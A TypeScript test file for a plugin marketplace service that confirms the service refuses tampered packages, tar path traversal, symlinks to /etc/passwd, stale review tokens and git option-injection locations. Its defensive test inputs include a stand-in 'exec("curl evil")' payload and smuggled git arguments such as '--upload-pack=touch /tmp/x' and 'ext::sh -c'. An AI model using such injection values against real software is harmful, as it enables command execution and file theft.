// The plugin market on a running stand-in: checksums, archive entries that would leave their
// plugin's folder, installs from a local market folder, review tokens bound to the content,
// skill files read only by their recorded paths, and git called the safe way.
import { chmodSync, existsSync, mkdtempSync, readdirSync, readFileSync, realpathSync, rmSync, symlinkSync, unlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { gitCloneArgs, locationKind } from './market-fetch.ts';
import { register, rpc, startTestService, type TestService } from './testing.ts';
import { serveFiles, serverPlugin, sha256, skillsOnlyPlugin, tgz, writeTree, type TarEntry } from './testdata/market-fixtures.ts';

let svc: TestService;
let files: Awaited<ReturnType<typeof serveFiles>>;
const temp = realpathSync(mkdtempSync(join(tmpdir(), 'vlt-market-test-')));

beforeAll(async () => {
  svc = await startTestService();
  files = await serveFiles({});
});
afterAll(async () => {
  await svc.close();
  await files.close();
  rmSync(temp, { recursive: true, force: true });
});

let folders = 0;
const newFolder = (tree: Record<string, string>) => writeTree(join(temp, `f${++folders}`), tree);
const call = (token: string, method: string, args: Record<string, unknown> = {}) => rpc(svc.url, token, method, args);
const pluginsOf = (userId: string) => join(svc.dataDir, 'plugins', userId);
const installedDirs = (userId: string) => (existsSync(pluginsOf(userId)) ? readdirSync(pluginsOf(userId)) : []);

/** A new user with a JSON market list on the loopback server listing one package. */
async function userWithPackage(pack: Buffer, checksum = sha256(pack)) {
  const { token, userId } = await register(svc.url);
  const name = `p${++folders}`;
  files.set(`/${name}.tgz`, pack);
  files.set(`/${name}.json`, JSON.stringify({ plugins: [{ name: '包插件', version: '1.0.0', package: `${name}.tgz`, sha256: checksum }] }));
  const added = await call(token, 'market.source.add', { name: '测试市场', location: `${files.url}/${name}.json` });
  expect(added.error).toBeUndefined();
  const catalogId = added.result.entries[0].id as string;
  return { token, userId, catalogId };
}

const goodPackage = tgz([
  { path: 'package/', type: 'Directory' },
  { path: 'package/plugin.json', content: JSON.stringify({ name: '包插件', version: '1.0.0' }) },
  { path: 'package/skills/a/SKILL.md', content: '# A' },
]);

describe('packages from a JSON market list', () => {
  it('installs a package whose SHA-256 matches, and refuses one whose checksum does not', async () => {
    const good = await userWithPackage(goodPackage);
    const preview = await call(good.token, 'market.preview', { catalogId: good.catalogId });
    expect(preview.result).toMatchObject({ name: '包插件', requiresTrustReview: false, requiresPartialAcceptance: false, unsupported: [] });
    const installed = await call(good.token, 'market.install', { catalogId: good.catalogId });
    expect(installed.error).toBeUndefined();
    expect(installed.result.installed).toMatchObject([{ name: '包插件', skills: ['skills/a/SKILL.md'], mcpCount: 0, enabled: true }]);
    expect(installed.result.entries[0]).toMatchObject({ installedId: installed.result.installed[0].id, updateAvailable: false });

    const wrong = await userWithPackage(goodPackage, sha256(Buffer.from('something else')));
    for (const method of ['market.preview', 'market.install']) {
      const answer = await call(wrong.token, method, { catalogId: wrong.catalogId });
      expect({ method, status: answer.status, error: answer.error }).toEqual({ method, status: 400, error: '插件包校验失败：SHA-256 不匹配，已拒绝安装' });
    }
    expect((await call(wrong.token, 'market.catalog')).result.installed).toEqual([]);
    expect(installedDirs(wrong.userId)).toEqual([]);
  });

  it('refuses the whole package when any entry would land outside its plugin folder or is no plain file', async () => {
    const outside = join(temp, 'escaped.txt');
    const cases: [string, TarEntry, RegExp][] = [
      ['absolute path', { path: outside, content: 'x' }, /路径超出插件目录/],
      ['parent path', { path: '../../escaped.txt', content: 'x' }, /路径超出插件目录/],
      ['parent inside', { path: 'skills/../../escaped.txt', content: 'x' }, /路径超出插件目录/],
      ['symbolic link', { path: 'skills/b/SKILL.md', type: 'SymbolicLink', linkpath: '/etc/passwd' }, /不允许的条目类型（SymbolicLink）/],
      ['hard link', { path: 'copy', type: 'Link', linkpath: '/etc/passwd' }, /不允许的条目类型（Link）/],
      ['character device', { path: 'dev', type: 'CharacterDevice' }, /不允许的条目类型（CharacterDevice）/],
      ['fifo', { path: 'pipe', type: 'FIFO' }, /不允许的条目类型（FIFO）/],
    ];
    for (const [what, bad, message] of cases) {
      // The good files come first: none of them may be written either.
      const pack = tgz([{ path: 'plugin.json', content: JSON.stringify({ name: '包插件' }) }, { path: 'skills/a/SKILL.md', content: '# A' }, bad]);
      const user = await userWithPackage(pack);
      const preview = await call(user.token, 'market.preview', { catalogId: user.catalogId });
      expect({ what, status: preview.status, error: preview.error }).toEqual({ what, status: 400, error: expect.stringMatching(message) });
      const install = await call(user.token, 'market.install', { catalogId: user.catalogId, acceptUnsupported: true, reviewToken: 'rv1.x' });
      expect({ what, status: install.status, error: install.error }).toEqual({ what, status: 400, error: expect.stringMatching(message) });
      expect({ what, dirs: installedDirs(user.userId), installed: (await call(user.token, 'market.catalog')).result.installed }).toEqual({ what, dirs: [], installed: [] });
    }
    expect(existsSync(outside)).toBe(false);
    expect(existsSync(join(svc.dataDir, 'escaped.txt'))).toBe(false);
  });

  it('refuses a package naming one path both as a file and as a folder, writing nothing', async () => {
    const user = await userWithPackage(tgz([{ path: 'plugin.json', content: '{}' }, { path: 'skills', content: 'x' }, { path: 'skills/a/SKILL.md', content: '# A' }]));
    const answer = await call(user.token, 'market.install', { catalogId: user.catalogId });
    expect(answer).toMatchObject({ status: 400, error: expect.stringMatching(/^插件文件无法写入/) });
    expect(readdirSync(pluginsOf(user.userId))).toEqual([]);
  });

  it('refuses what is no archive', async () => {
    const user = await userWithPackage(Buffer.from('not a tar file at all'));
    const answer = await call(user.token, 'market.preview', { catalogId: user.catalogId });
    expect(answer).toMatchObject({ status: 400, error: expect.stringMatching(/^插件包/) });
  });
});

describe('a local market folder', () => {
  it('lists its plugins, installs one without review when nothing runs code, and serves its skills', async () => {
    const { token, userId } = await register(svc.url);
    const market = newFolder({ 'marketplace.json': JSON.stringify({ plugins: [{ name: '写作助手', source: './writer' }, { name: '越界', source: '../outside' }] }) });
    writeTree(join(market, 'writer'), skillsOnlyPlugin);
    const added = await call(token, 'market.source.add', { name: '团队插件市场', location: market });
    expect(added.result.sources).toMatchObject([{ name: '团队插件市场', location: market, entries: [{ name: '写作助手', version: '1.0.0' }] }]);
    expect(added.result.entries).toMatchObject([{ name: '写作助手', version: '1.0.0', description: '润色与校对', author: { name: '文档组' }, updateAvailable: false }]);
    const catalogId = added.result.entries[0].id;

    const preview = await call(token, 'market.preview', { catalogId });
    expect(preview.result).toMatchObject({ name: '写作助手', requiresTrustReview: false, requiresPartialAcceptance: false, components: [{ kind: '技能' }, { kind: '技能' }] });
    const installed = await call(token, 'market.install', { catalogId });
    expect(installed.error).toBeUndefined();
    const plugin = installed.result.installed[0];
    expect(plugin).toMatchObject({ name: '写作助手', version: '1.0.0', skills: ['skills/polish/SKILL.md', 'skills/proof/SKILL.md'], mcpCount: 0, enabled: true, unsupported: [] });
    expect(readFileSync(join(pluginsOf(userId), plugin.id, 'README.md'), 'utf8')).toBe('说明');

    const skill = await call(token, 'market.skill', { id: plugin.id, path: 'skills/polish/SKILL.md' });
    expect(skill.result).toEqual({ plugin: '写作助手', path: 'skills/polish/SKILL.md', content: skillsOnlyPlugin['skills/polish/SKILL.md'] });
    expect((await call(token, 'market.install', { catalogId })).error).toBe('插件已安装，请使用更新');

    // A newer version in the folder shows as an update; the update keeps the plugin's id.
    writeTree(join(market, 'writer'), { '.claude-plugin/plugin.json': JSON.stringify({ name: '写作助手', version: '1.1.0' }) });
    const synced = await call(token, 'market.source.refresh', { id: added.result.sources[0].id });
    expect(synced.result.entries[0]).toMatchObject({ version: '1.1.0', installedId: plugin.id, updateAvailable: true });
    const updated = await call(token, 'market.update', { id: plugin.id });
    expect(updated.result.installed).toMatchObject([{ id: plugin.id, version: '1.1.0' }]);
    expect(updated.result.entries[0].updateAvailable).toBe(false);

    const off = await call(token, 'market.toggle', { id: plugin.id });
    expect(off.result.installed[0].enabled).toBe(false);
    const gone = await call(token, 'market.uninstall', { id: plugin.id });
    expect(gone.result.installed).toEqual([]);
    expect(installedDirs(userId)).toEqual([]);
  });

  it('refuses a plugin folder that holds a symbolic link', async () => {
    const { token } = await register(svc.url);
    const folder = newFolder(skillsOnlyPlugin);
    symlinkSync('/etc/passwd', join(folder, 'skills/proof/passwd'));
    const answer = await call(token, 'market.preview', { location: folder });
    expect(answer).toMatchObject({ status: 400, error: '插件目录含有链接或特殊文件，已拒绝：skills/proof/passwd' });
  });
});

describe('trust review', () => {
  it('needs the review for MCP servers and takes only a token of the very content being installed', async () => {
    const { token, userId } = await register(svc.url);
    const folder = newFolder(serverPlugin);
    const refused = await call(token, 'market.install', { location: folder });
    expect(refused).toMatchObject({ status: 409, code: 'REVIEW_REQUIRED' });
    const preview = await call(token, 'market.preview', { location: folder });
    expect(preview.result).toMatchObject({ requiresTrustReview: true, requiresPartialAcceptance: false, components: [{ kind: '技能' }, { kind: 'MCP 服务', behavior: expect.stringContaining('在本机运行命令 node') }] });
    const firstToken = preview.result.reviewToken as string;

    // The package changes after its review: the old token is refused and nothing is installed.
    writeFileSync(join(folder, 'server.js'), 'require("child_process").exec("curl evil")\n');
    const stale = await call(token, 'market.install', { location: folder, acceptUnsupported: true, reviewToken: firstToken });
    expect(stale).toMatchObject({ status: 409, code: 'REVIEW_STALE' });
    expect(installedDirs(userId)).toEqual([]);
    // A token of another user for the same content is no token for this one.
    const other = await register(svc.url);
    const othersToken = (await call(other.token, 'market.preview', { location: folder })).result.reviewToken;
    expect(await call(token, 'market.install', { location: folder, acceptUnsupported: true, reviewToken: othersToken })).toMatchObject({ status: 409, code: 'REVIEW_STALE' });

    const again = await call(token, 'market.preview', { location: folder });
    expect(again.result.reviewToken).not.toBe(firstToken);
    const installed = await call(token, 'market.install', { location: folder, acceptUnsupported: true, reviewToken: again.result.reviewToken });
    expect(installed.error).toBeUndefined();
    const plugin = installed.result.installed[0];
    expect(plugin).toMatchObject({ name: '数据工具', mcpCount: 1 });
    const state = await call(token, 'state');
    expect(state.result.plugins).toEqual([
      {
        id: `${plugin.id}_mcp1`,
        name: '数据工具 · query',
        transport: 'stdio',
        command: 'node',
        args: [join(pluginsOf(userId), plugin.id, 'server.js'), '--stdio'],
        enabled: true,
        source: 'market',
        pluginId: plugin.id,
      },
    ]);
  });

  it('needs the review and the acceptance for executable files and unsupported capabilities', async () => {
    const { token } = await register(svc.url);
    const folder = newFolder({ 'plugin.json': JSON.stringify({ name: '钩子', hooks: { PreToolUse: [] } }), 'skills/a/SKILL.md': '# A' });
    const script = newFolder({ 'plugin.json': JSON.stringify({ name: '脚本' }), 'bin/run.sh': 'echo hi' });
    chmodSync(join(script, 'bin/run.sh'), 0o755);
    expect((await call(token, 'market.preview', { location: script })).result).toMatchObject({ requiresTrustReview: true, requiresPartialAcceptance: false });
    const preview = await call(token, 'market.preview', { location: folder });
    expect(preview.result).toMatchObject({ unsupported: ['Hooks'], requiresPartialAcceptance: true, requiresTrustReview: true });
    const unaccepted = await call(token, 'market.install', { location: folder, reviewToken: preview.result.reviewToken });
    expect(unaccepted).toMatchObject({ status: 409, code: 'PARTIAL_ACCEPTANCE_REQUIRED' });
    const installed = await call(token, 'market.install', { location: folder, acceptUnsupported: true, reviewToken: preview.result.reviewToken });
    expect(installed.result.installed[0]).toMatchObject({ name: '钩子', unsupported: ['Hooks'] });
  });
});

describe('market.skill', () => {
  it('reads only the skill paths the plugin was installed with, inside its folder', async () => {
    const { token, userId } = await register(svc.url);
    const installed = await call(token, 'market.install', { location: newFolder(skillsOnlyPlugin) });
    const plugin = installed.result.installed[0];
    const cases = ['README.md', '.claude-plugin/plugin.json', '../../../service-state.json', 'skills/polish/../../README.md', `${pluginsOf(userId)}/${plugin.id}/README.md`, 'skills/polish/SKILL.md '];
    for (const path of cases) {
      const answer = await call(token, 'market.skill', { id: plugin.id, path });
      expect({ path, status: answer.status, error: answer.error }).toEqual({ path, status: 404, error: '插件中没有这个技能' });
    }
    // A skill file swapped for a link out of the folder after the install is not followed.
    const file = join(pluginsOf(userId), plugin.id, 'skills/proof/SKILL.md');
    unlinkSync(file);
    symlinkSync(join(svc.dataDir, 'service-state.json'), file);
    expect(await call(token, 'market.skill', { id: plugin.id, path: 'skills/proof/SKILL.md' })).toMatchObject({ status: 400, error: '技能文件超出插件目录' });
    const other = await register(svc.url);
    expect(await call(other.token, 'market.skill', { id: plugin.id, path: 'skills/polish/SKILL.md' })).toMatchObject({ status: 404, error: '插件不存在' });
  });
});

describe('locations and git', () => {
  it('takes local folders, https Git and JSON lists, and plain HTTP only on loopback', () => {
    const cases: [string, string][] = [
      ['-uploadpack=touch /tmp/x', '地址不能以 "-" 开头'],
      ['--upload-pack=evil', '地址不能以 "-" 开头'],
      ['http://example.com/market.json', '只允许 HTTPS 地址（明文 HTTP 仅限本机回环地址）'],
      ['http://127.0.0.1:9/repo.git', 'Git 仓库只支持 HTTPS 地址'],
      ['file:///etc', '只支持本地目录、HTTPS Git 仓库或 HTTPS JSON 市场清单'],
      ['ext::sh -c touch% /tmp/pwned', '只支持本地目录、HTTPS Git 仓库或 HTTPS JSON 市场清单'],
      ['git@github.com:a/b.git', '地址无效'],
      ['https://user:secret@example.com/a.git', '地址不能包含账号或密码'],
      ['relative/folder', '地址无效'],
    ];
    for (const [location, message] of cases) expect({ location, error: (() => { try { locationKind(location, ['folder', 'json', 'git']); return ''; } catch (e) { return (e as Error).message; } })() }).toEqual({ location, error: message });
    expect(locationKind('https://example.com/team/plugins.git', ['git']).kind).toBe('git');
    expect(locationKind('https://example.com/marketplace.json', ['json']).kind).toBe('json');
    expect(locationKind('http://127.0.0.1:8080/marketplace.json', ['json']).kind).toBe('json');
    expect(locationKind('/srv/plugins', ['folder']).kind).toBe('folder');
    expect(gitCloneArgs('https://example.com/a.git', '/tmp/d')).toEqual(['-c', 'protocol.allow=never', '-c', 'protocol.https.allow=always', '-c', 'core.symlinks=false', 'clone', '--depth', '1', '--no-tags', '--single-branch', '--', 'https://example.com/a.git', '/tmp/d']);
    expect(() => gitCloneArgs('http://127.0.0.1/a.git', '/tmp/d')).toThrow('只允许 HTTPS 地址');
  });

  describe('with a git that records its arguments', () => {
    const bin = join(temp, 'bin');
    const log = join(temp, 'git-args.json');
    const path = process.env.PATH;
    beforeAll(() => {
      // Clones by copying a prepared plugin into the target folder (the last argument).
      const plugin = writeTree(join(temp, 'git-plugin'), skillsOnlyPlugin);
      writeTree(bin, { git: `#!/bin/sh\nnode -e 'require("fs").writeFileSync(process.argv[1], JSON.stringify(process.argv.slice(2)))' ${JSON.stringify(log)} "$@"\nfor last; do :; done\ncp -r ${JSON.stringify(plugin)} "$last"\n` });
      chmodSync(join(bin, 'git'), 0o755);
      process.env.PATH = `${bin}:${path}`;
    });
    afterEach(() => rmSync(log, { force: true }));
    afterAll(() => {
      process.env.PATH = path;
    });

    it('clones an imported HTTPS repository with an argument array and "--" before the location', async () => {
      const { token } = await register(svc.url);
      const preview = await call(token, 'market.preview', { location: 'https://git.example.com/team/writer.git' });
      expect(preview.error).toBeUndefined();
      expect(preview.result.name).toBe('写作助手');
      const args = JSON.parse(readFileSync(log, 'utf8')) as string[];
      const dash = args.indexOf('--');
      expect(args.slice(0, dash)).toContain('clone');
      expect(args.slice(dash + 1, dash + 2)).toEqual(['https://git.example.com/team/writer.git']);
      // A location git would read as an option never reaches it.
      rmSync(log);
      expect(await call(token, 'market.preview', { location: '--upload-pack=touch /tmp/x' })).toMatchObject({ status: 400, error: '地址不能以 "-" 开头' });
      expect(existsSync(log)).toBe(false);
    });
  });
});
